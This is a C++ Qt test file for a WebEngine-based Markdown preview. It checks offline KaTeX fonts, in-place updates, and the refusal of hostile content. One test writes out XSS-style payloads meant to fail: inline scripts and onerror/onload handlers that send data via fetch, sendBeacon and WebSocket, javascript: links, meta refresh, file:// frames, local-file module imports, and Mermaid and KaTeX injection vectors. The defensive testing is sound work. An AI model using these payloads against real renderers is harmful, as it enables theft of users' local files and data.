        const QString fonts = cache + QLatin1Char('/') + QString::fromLatin1(katex_fonts_folder);
        QVERIFY(QDir(fonts).removeRecursively());

        MarkdownRenderer renderer;
        const QString document = QStringLiteral("Una fórmula $\\sum_{k=1}^n k = x$ en línea.\n");
        QVERIFY(!renderer.render_html(document).html.contains(QStringLiteral("='https:")));
        Surface surface(false);
        QVERIFY(surface.valid());
        WebPreview* preview = surface.preview();
        // The states of the faces of KaTeX's main family, once none is loading.
        const auto main_faces = [preview] {
            return evaluate(preview, QStringLiteral(
                                         "(function(){var s=[];document.fonts.forEach(function(f){"
                                         "if(f.family.replace(/[\"']/g,'')==='KaTeX_Main')"
                                         "s.push(f.status);});return s.join(',');})()"))
                .toString()
                .split(QLatin1Char(','), Qt::SkipEmptyParts);
        };
        const auto settled = [&] {
            const QStringList states = main_faces();
            return !states.contains(QStringLiteral("loading")) &&
                   (states.contains(QStringLiteral("loaded")) ||
                    states.contains(QStringLiteral("error")));
        };
        const auto typeset = [preview] {
            return evaluate(preview, QStringLiteral("document.querySelectorAll('.katex').length"))
                       .toInt() > 0;
        };

        QVERIFY(surface.load(renderer.render_html(document).html, base_));
        QTRY_VERIFY_WITH_TIMEOUT(typeset(), libraries_ms);
        QTRY_VERIFY_WITH_TIMEOUT(settled(), libraries_ms);
        QVERIFY2(!main_faces().contains(QStringLiteral("loaded")),
                 qPrintable(main_faces().join(QLatin1Char(','))));

        QStringList written;
        options.on_written = [&](const QString& path) {
            written.append(path);
        };
        QCOMPARE(prefetch_assets(QFileInfo(cache).path(), options).size(), font_count);
        QCOMPARE(written.size(), font_count);
        for (const QString& path : written) {
            QVERIFY2(path.startsWith(fonts + QLatin1Char('/')), qPrintable(path));
        }
        server_.requests.clear();
        QVERIFY(surface.load(renderer.render_html(document).html, base_));
        QTRY_VERIFY_WITH_TIMEOUT(typeset(), libraries_ms);
        QTRY_VERIFY_WITH_TIMEOUT(
            evaluate(preview, QStringLiteral("Array.from(document.fonts).some(function(f){return "
                                             "f.family.indexOf('KaTeX_Main')>=0&&"
                                             "f.status==='loaded';})"))
                .toBool(),
            libraries_ms);
        QVERIFY2(main_faces().contains(QStringLiteral("loaded")),
                 qPrintable(main_faces().join(QLatin1Char(','))));
        // Nothing came from the network.
        QCOMPARE(server_.requests, QStringList());
    }

    // A later render of the same document goes into the loaded page by a
    // script, and the page ends as a full load of the new text would.
    void in_place_update_matches_a_full_load_data() {
        QTest::addColumn<QString>("before");
        QTest::addColumn<QString>("after");
        QTest::addColumn<bool>("diagram_redrawn");
        const QString start =
            QStringLiteral("# Documento\n\nUn párrafo con $a^2$.\n\n$$\n\\frac{1}{2}\n$$\n\n"
                           "```mermaid\ngraph TD\n  A[Inicio] --> B[Fin]\n```\n\n"
                           "```python\nprint('hola')\n```\n");
        QTest::newRow("text") << start
                              << QString(start).replace(QStringLiteral("Un párrafo"),
                                                        QStringLiteral("Otro párrafo más"))
                              << false;
        QTest::newRow("a new code block")
            << start << start + QStringLiteral("\n```cpp\nint main() { return 0; }\n```\n")
            << false;
        QTest::newRow("a changed formula")
            << start
            << QString(start).replace(QStringLiteral("\\frac{1}{2}"),
                                      QStringLiteral("\\sum_{k=1}^{n} k^2"))
            << false;
        QTest::newRow("a changed diagram")
            << start << QString(start).replace(QStringLiteral("B[Fin]"), QStringLiteral("C[Final]"))
            << true;
        // The diagram leaves the page with the blocks around it and comes
        // back as it was drawn.
        QTest::newRow("text on both sides of the diagram")
            << start
            << QString(start)
                   .replace(QStringLiteral("\\frac{1}{2}"), QStringLiteral("\\frac{1}{3}"))
                   .replace(QStringLiteral("hola"), QStringLiteral("adiós"))
            << false;
        QTest::newRow("a paragraph removed")
            << start << QString(start).remove(QStringLiteral("Un párrafo con $a^2$.\n\n")) << false;
        QTest::newRow("everything replaced")
            << start
            << QStringLiteral("Nada en común: $b$\n\n```mermaid\ngraph LR\n  X --> Y\n```\n")
            << true;
    }

    void in_place_update_matches_a_full_load() {
        QFETCH(QString, before);
        QFETCH(QString, after);
        QFETCH(bool, diagram_redrawn);
        const QString missing = copy_real_libraries();
        if (!missing.isEmpty()) {
            QSKIP(qPrintable(QStringLiteral("%1 is missing; scripts/fetch-test-assets puts the "
                                            "real page libraries there.")
                                 .arg(missing)));
        }
        MarkdownRenderer renderer;
        const QString shown = renderer.render_html(before).html;
        const QString next = renderer.render_html(after).html;
        QVERIFY(can_update_in_place(shown, next));

        Surface updated(false);
        QVERIFY(updated.valid());
        updated.preview()->widget()->resize(900, 700);
        QVERIFY(updated.load(shown, base_));
        QTRY_VERIFY_WITH_TIMEOUT(libraries_done(updated.preview()), libraries_ms);
        const QString id_script = QStringLiteral("document.querySelector('.mermaid svg').id");
        const QString drawn_id = evaluate(updated.preview(), id_script).toString();
        QVERIFY(!drawn_id.isEmpty());
        QCOMPARE(evaluate(updated.preview(), in_place_update_script(shown, next, 7)),
                 QVariant(true));
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(updated.preview(), QStringLiteral("window.__tavrin_update")).toInt(), 7,
            libraries_ms);
        QTRY_VERIFY_WITH_TIMEOUT(libraries_done(updated.preview()), libraries_ms);
        // An unchanged diagram is the one drawn before, not drawn again.
        QCOMPARE(evaluate(updated.preview(), id_script).toString() != drawn_id, diagram_redrawn);

        Surface loaded(false);
        QVERIFY(loaded.valid());
        loaded.preview()->widget()->resize(900, 700);
        QVERIFY(loaded.load(next, base_));
        QTRY_VERIFY_WITH_TIMEOUT(libraries_done(loaded.preview()), libraries_ms);

        QCOMPARE(settled_body(updated.preview()), settled_body(loaded.preview()));

        // Back to the first text, the shown body left out: the page compares
        // with the sources it kept from update 7. Sources of another update
        // are refused with the page untouched.
        const auto shown_page = preview_page(next);
        const auto next_page = preview_page(shown);
        const QString before_refusal = settled_body(updated.preview());
        const QString first_id = evaluate(updated.preview(), id_script).toString();
        QCOMPARE(evaluate(updated.preview(), in_place_update_script(*shown_page, *next_page, 8, 6)),
                 QVariant(false));
        QCOMPARE(settled_body(updated.preview()), before_refusal);
        QCOMPARE(evaluate(updated.preview(), in_place_update_script(*shown_page, *next_page, 8, 7)),
                 QVariant(true));
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(updated.preview(), QStringLiteral("window.__tavrin_update")).toInt(), 8,
            libraries_ms);
        QTRY_VERIFY_WITH_TIMEOUT(libraries_done(updated.preview()), libraries_ms);
        // Paired with the kept sources, an unchanged diagram again stays.
        QCOMPARE(evaluate(updated.preview(), id_script).toString() != first_id, diagram_redrawn);
        QVERIFY(loaded.load(shown, base_));
        QTRY_VERIFY_WITH_TIMEOUT(libraries_done(loaded.preview()), libraries_ms);
        QCOMPARE(settled_body(updated.preview()), settled_body(loaded.preview()));
    }

    // A document's raw HTML may not load a script or a style sheet of a
    // local file, beside it or anywhere else: its text would show through.
    // The offline copies of the libraries load (page_resources_load).
    void local_scripts_and_style_sheets_of_a_document_are_refused_data() {
        QTest::addColumn<bool>("pdf");
        QTest::addColumn<QString>("markup");
        // A script expression whose value the page reports once it has loaded.
        QTest::addColumn<QString>("seen");
        QTest::addColumn<QString>("refused");

        const struct {
            const char* name;
            QString markup;
            QString seen;
            QString refused;
        } rows[] = {
            {"a style sheet beside the document",
             QStringLiteral("<link rel='stylesheet' href='estilo.css'>"),
             QStringLiteral("getComputedStyle(document.body).marginLeft"), QStringLiteral("8px")},
            {"a style sheet imported from a local file",
             QStringLiteral("<style>@import url('estilo.css');</style>"),
             QStringLiteral("getComputedStyle(document.body).marginLeft"), QStringLiteral("8px")},
            {"a script beside the document", QStringLiteral("<script src='ataque.js'></script>"),
             QStringLiteral("String(window.desde_documento)"), QStringLiteral("undefined")},
            {"a KEY=value file as a script",
             QStringLiteral("<script>window.onerror = function (m) { window.error_visto = m; };"
                            "</script><script src='%1'></script>")
                 .arg(file_url(env_)),
             QStringLiteral("String(window.error_visto)"), QStringLiteral("undefined")},
        };
        for (const bool pdf : {false, true}) {
            for (const auto& row : rows) {
                QTest::addRow("%s in the %s", row.name, pdf ? "PDF page" : "preview")
                    << pdf << row.markup << row.seen << row.refused;
            }
        }
    }

    void local_scripts_and_style_sheets_of_a_document_are_refused() {
        QFETCH(bool, pdf);
        QFETCH(QString, markup);
        QFETCH(QString, seen);
        QFETCH(QString, refused);

        Surface surface(pdf);
        QVERIFY(surface.valid());
        server_.requests.clear();
        // The load event comes once every script and style sheet has loaded
        // or failed.
        const QString page = page_head(server_) + markup +
                             QStringLiteral("<script>window.addEventListener('load', function () {"
                                            " report('visto', %1); });</script></body></html>")
                                 .arg(seen);
        QVERIFY(surface.load(page, base_));
        QTRY_VERIFY2_WITH_TIMEOUT(!server_.reports(QStringLiteral("visto")).isEmpty(),
                                  qPrintable(server_.requests.join(QLatin1Char(' '))), page_ms);
        QCOMPARE(server_.reports(QStringLiteral("visto")), QStringList{refused});
    }

    void hostile_documents_do_nothing_data() {
        QTest::addColumn<bool>("pdf");
        QTest::addColumn<QString>("markdown");
        // What the test clicks once the page is in, as a user would; empty
        // for nothing.
        QTest::addColumn<QString>("click");
        // A script expression that is true if the document got at anything.
        QTest::addColumn<QString>("leaked");

        // What each door would run: it marks the page, and sends word out
        // every way a page can.
        const QString server = server_.url(QString());
        const QString payload =
            QStringLiteral("document.title='hackeado';"
                           "try{fetch('%1/robado?fetch');}catch(e){}"
                           "try{navigator.sendBeacon('%1/robado?beacon','x');}catch(e){}"
                           "try{new WebSocket('ws://127.0.0.1:%2/robado');}catch(e){}"
                           "try{window.open('%1/robado?ventana');}catch(e){}"
                           "try{localStorage.setItem('robado','1');}catch(e){}")
                .arg(server)
                .arg(server_.port());
        const QString hacked = QStringLiteral("document.title === 'hackeado'");
        const QString stylesheet_read = QStringLiteral(
            "Array.prototype.some.call(document.styleSheets, function (s) {"
            " try { return Array.prototype.some.call(s.cssRules, function (r) {"
            "  return r.cssText.indexOf('SECRETO') >= 0; }); } catch (e) { return false; } })");
        const QString frame_read = QStringLiteral(
            "Array.prototype.some.call(document.querySelectorAll('iframe,object'),"
            " function (f) { try { return f.contentDocument.body.innerHTML.indexOf('SECRETO') >="
            " 0; } catch (e) { return false; } })");
        write_bytes(folder_ + QStringLiteral("/ataque.js"), payload.toUtf8());
        write_bytes(secret_dir_ + QStringLiteral("/ataque.js"), payload.toUtf8());

        const struct {
            const char* name;
            QString markdown;
            QString click;
            QString leaked;
        } rows[] = {
            {"an inline script", QStringLiteral("<script>%1</script>").arg(payload), {}, hacked},
            {"a script of a local file",
             QStringLiteral("<script src='%1'></script>")
                 .arg(file_url(secret_dir_ + QStringLiteral("/ataque.js"))),
             {},
             hacked},
            {"a script beside the document", QStringLiteral("<script src='ataque.js'></script>"),
             {}, hacked},
            {"a module importing a local file as JSON",
             QStringLiteral("<script type='module'>import('%1', {with: {type: 'json'}})"
                            ".then(function (m) { document.title = 'hackeado'; "
                            "fetch('%2/robado?' + JSON.stringify(m.default)); });</script>")
                 .arg(file_url(secret_dir_ + QStringLiteral("/datos.json")), server),
             {},
             hacked},
            {"a KEY=value file as a script",
             QStringLiteral("<script src='%1'></script>").arg(file_url(env_)), {},
             QStringLiteral("typeof CLAVE_SECRETA !== 'undefined'")},
            {"an img onerror", QStringLiteral("<img src='nada.png' onerror=\"%1\">").arg(payload),
             {}, hacked},
            {"an svg onload", QStringLiteral("<svg onload=\"%1\"></svg>").arg(payload), {},
             hacked},
            {"a javascript: link", QStringLiteral("<a id='pulsar' href=\"javascript:%1\">x</a>")
                                       .arg(payload),
             QStringLiteral("#pulsar"), hacked},
            {"a meta refresh",
             QStringLiteral("<meta http-equiv='refresh' content='0;url=%1/robado?meta'>")
                 .arg(server),
             {}, QStringLiteral("!document.getElementById('marca')")},
            {"a base element",
             QStringLiteral("<base href='%1/'><img src='robado.png'>").arg(server), {},
             QStringLiteral("document.baseURI.indexOf('127.0.0.1') >= 0")},
            {"a picture from the listener", QStringLiteral("![x](%1/robado.png)").arg(server),
             {}, QStringLiteral("false")},
            {"a form", QStringLiteral("<form action='%1/robado'><button id='pulsar'>x</button>"
                                      "</form>")
                           .arg(server),
             QStringLiteral("#pulsar"), QStringLiteral("!document.getElementById('marca')")},
            {"a link to the listener", QStringLiteral("<a id='pulsar' href='%1/robado?enlace'>x</a>").arg(server),
             QStringLiteral("#pulsar"), QStringLiteral("!document.getElementById('marca')")},
            {"a link to a local file",
             QStringLiteral("<a id='pulsar' href='%1'>x</a>").arg(file_url(secret_)), QStringLiteral("#pulsar"),
             QStringLiteral("!document.getElementById('marca')")},
            {"a local style sheet",
             QStringLiteral("<link rel='stylesheet' href='%1'>")
                 .arg(file_url(secret_dir_ + QStringLiteral("/estilo.css"))),
             {}, stylesheet_read},
            {"an @import of a local style sheet",
             QStringLiteral("<style>@import url('%1');</style>")
                 .arg(file_url(secret_dir_ + QStringLiteral("/estilo.css"))),
             {}, stylesheet_read},
            {"a frame and an object of a local file",
             QStringLiteral("<iframe src='%1'></iframe><object data='%1' type='text/html'>"
                            "</object>")
                 .arg(file_url(secret_)),
             {}, frame_read},
            {"a Mermaid label with markup",
             QStringLiteral("```mermaid\ngraph TD\n  A[\"<img src=x onerror=\\\"%1\\\">\"] --> B\n"
                            "```")
                 .arg(QStringLiteral("document.title='hackeado'")),
             {}, hacked},
            {"a Mermaid click to a javascript: address",
             QStringLiteral("```mermaid\ngraph TD\n  A --> B\n  click A "
                            "\"javascript:document.title='hackeado'\"\n```"),
             QStringLiteral(".mermaid .node"), hacked},
            {"a KaTeX \\href to a javascript: address",
             QStringLiteral("$\\href{javascript:document.title='hackeado'}{pulsa}$"),
             QStringLiteral(".katex"), hacked},
        };
        for (const bool pdf : {false, true}) {
            for (const auto& row : rows) {
                QTest::addRow("%s in the %s", row.name, pdf ? "PDF page" : "preview")
                    << pdf << row.markdown + QStringLiteral("\n\n<p id='marca'>marca</p>\n")
                    << row.click << row.leaked;
            }
        }
    }

    // Rendered pages of hostile documents, with the real libraries: each
    // door a document's raw HTML, a diagram or a formula might open to read
    // the user's files or send anything out. The listener on 127.0.0.1
    // hears nothing, no window opens, the page stays the one it was given
    // and its text shows.
    void hostile_documents_do_nothing() {
        QFETCH(bool, pdf);
        QFETCH(QString, markdown);
        QFETCH(QString, click);
        QFETCH(QString, leaked);
        const QString missing = copy_real_libraries();
        if (!missing.isEmpty()) {
            QSKIP(qPrintable(QStringLiteral("%1 is missing; scripts/fetch-test-assets puts the "
                                            "real page libraries there.")
                                 .arg(missing)));
        }

        Surface surface(pdf);
        QVERIFY(surface.valid());
        const int windows = QApplication::topLevelWidgets().size();
        server_.requests.clear();
        const QString page = MarkdownRenderer().render_html(markdown).html;
        QVERIFY(surface.load(page, base_));
        QTRY_VERIFY_WITH_TIMEOUT(
            surface.evaluate(QStringLiteral("!!document.getElementById('marca')")).toBool(),
            page_ms);
        if (!click.isEmpty()) {
            QTRY_VERIFY_WITH_TIMEOUT(
                surface.evaluate(QStringLiteral("!!document.querySelector(\"%1\")").arg(click))
                    .toBool(),
                libraries_ms);
            surface.evaluate(QStringLiteral("document.querySelector(\"%1\").dispatchEvent("
                                            "new MouseEvent('click', {bubbles: true})); true")
                                 .arg(click));
        }
        // Nothing can tell that nothing happened: the page's own clock runs
        // on for a while, with every timer and handler of the document's
        // that could have fired, and the listener gets its turn after.
        surface.evaluate(QStringLiteral(
            "setTimeout(function () { window.sosiego = true; }, 1000); true"));
        QTRY_VERIFY_WITH_TIMEOUT(surface.evaluate(QStringLiteral("window.sosiego === true")).toBool(),
                                 page_ms);
        QTest::qWait(200);

        QVERIFY2(server_.requests.isEmpty(), qPrintable(server_.requests.join(QLatin1Char(' '))));
        QCOMPARE(QApplication::topLevelWidgets().size(), windows);
        QCOMPARE(surface.evaluate(leaked), QVariant(false));
        QVERIFY(surface.evaluate(QStringLiteral("document.body.innerText.indexOf('marca') >= 0"))
                    .toBool());
        QCOMPARE(surface.evaluate(QStringLiteral(
                                      "(function(){try{return localStorage.getItem('robado');}"
                                      "catch(e){return null;}})()")),
                 QVariant());
    }

    // What makes the test above mean anything: the listener hears a page
    // that nothing guards, and the real libraries run under the policy.
    void hostile_documents_do_nothing_controls() {
        const QString missing = copy_real_libraries();
        if (!missing.isEmpty()) {
            QSKIP(qPrintable(QStringLiteral("%1 is missing; scripts/fetch-test-assets puts the "
                                            "real page libraries there.")
                                 .arg(missing)));
        }
        Surface surface(false);
        QVERIFY(surface.valid());
        server_.requests.clear();
        QVERIFY(surface.load(page_head(server_) +
                                 QStringLiteral("<script>report('abierta', 'si');</script>"
                                                "</body></html>"),
                             base_));
        QTRY_VERIFY_WITH_TIMEOUT(!server_.reports(QStringLiteral("abierta")).isEmpty(), page_ms);

        QVERIFY(surface.load(MarkdownRenderer()
                                 .render_html(QStringLiteral(
                                     "$a^2$\n\n```mermaid\ngraph TD\n  A --> B\n```\n\n"
                                     "```python\nx = 1\n```\n"))
                                 .html,
                             base_));
        QTRY_VERIFY_WITH_TIMEOUT(libraries_done(surface.preview()), libraries_ms);
    }

    // With the libraries missing (here: cache files that define nothing), the
    // live preview says so above a document with formulas or diagrams, never
    // above one without them nor in an exported page, and the diagram's
    // source reads as a code block. The notice follows in-place updates.
    void notice_when_libraries_are_missing_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("live");
        QTest::addColumn<bool>("notice");
        QTest::newRow("formula") << "Área: \\(a^2\\)\n" << true << true;
        QTest::newRow("display formula") << "$$\nx\n$$\n" << true << true;
        QTest::newRow("diagram") << "```mermaid\ngraph TD\n  A --> B\n```\n" << true << true;
        QTest::newRow("plain text and code") << "# Hola\n\n```python\nx = 1\n```\n"
                                             << true << false;
        QTest::newRow("exported page") << "Área: \\(a^2\\)\n" << false << false;
    }

    void notice_when_libraries_are_missing() {
        QFETCH(QString, text);
        QFETCH(bool, live);
        QFETCH(bool, notice);
        for (const VendorAsset& asset : vendor_assets()) {
            write_bytes(vendor_dir() + QLatin1Char('/') + QString::fromLatin1(asset.cache_file),
                        "/* nada */");
        }
        const auto cleanup = qScopeGuard([] {
            for (const VendorAsset& asset : vendor_assets()) {
                QFile::remove(vendor_dir() + QLatin1Char('/') +
                              QString::fromLatin1(asset.cache_file));
            }
        });
        MarkdownRenderer renderer;
        const PageUse use = live ? PageUse::live_preview : PageUse::exported;
        const QString page = renderer.render_html(text, QString(), use).html;
        Surface surface(false);
        QVERIFY(surface.valid());
        QVERIFY(surface.load(page, base_));
        const QString shown =
            QStringLiteral("(function(){var n=document.querySelector('.tavrin-notice');"
                           "return n&&n.nextElementSibling===document.body?n.textContent:'';})()");
        QCOMPARE(surface.evaluate(shown).toString(), notice ? missing_libraries_notice : QString());
        if (text.contains(QLatin1String("mermaid"))) {
            QCOMPARE(
                surface
                    .evaluate(QStringLiteral("getComputedStyle(document.querySelector('.mermaid'))"
                                             ".whiteSpace"))
                    .toString(),
                QStringLiteral("pre"));
            QCOMPARE(
                surface.evaluate(QStringLiteral("document.querySelector('.mermaid').textContent"))
                    .toString(),
                QStringLiteral("graph TD\n  A --> B\n"));
        }
        if (!live) {
            return;
        }
        // The next text of the document, put in place.
        const QString next_text =
            notice ? QStringLiteral("Sin fórmulas ya.\n") : text + QStringLiteral("\n$b$\n");
        const QString next = renderer.render_html(next_text, QString(), use).html;
        QVERIFY(can_update_in_place(page, next));
        QCOMPARE(surface.evaluate(in_place_update_script(page, next, 3)), QVariant(true));
        QTRY_COMPARE_WITH_TIMEOUT(surface.evaluate(shown).toString(),
                                  notice ? QString() : missing_libraries_notice, page_ms);
    }

private:
    LoopbackServer server_;
    QString temp_;
    QString folder_;
    QUrl base_;
    QString secret_;
    QString secret_dir_;
    QString env_;
    QString cache_script_;
};

TAVRIN_TEST_MAIN_WITH_WEBENGINE(TestPreviewWebEngine)

#include "test_preview_webengine.moc"
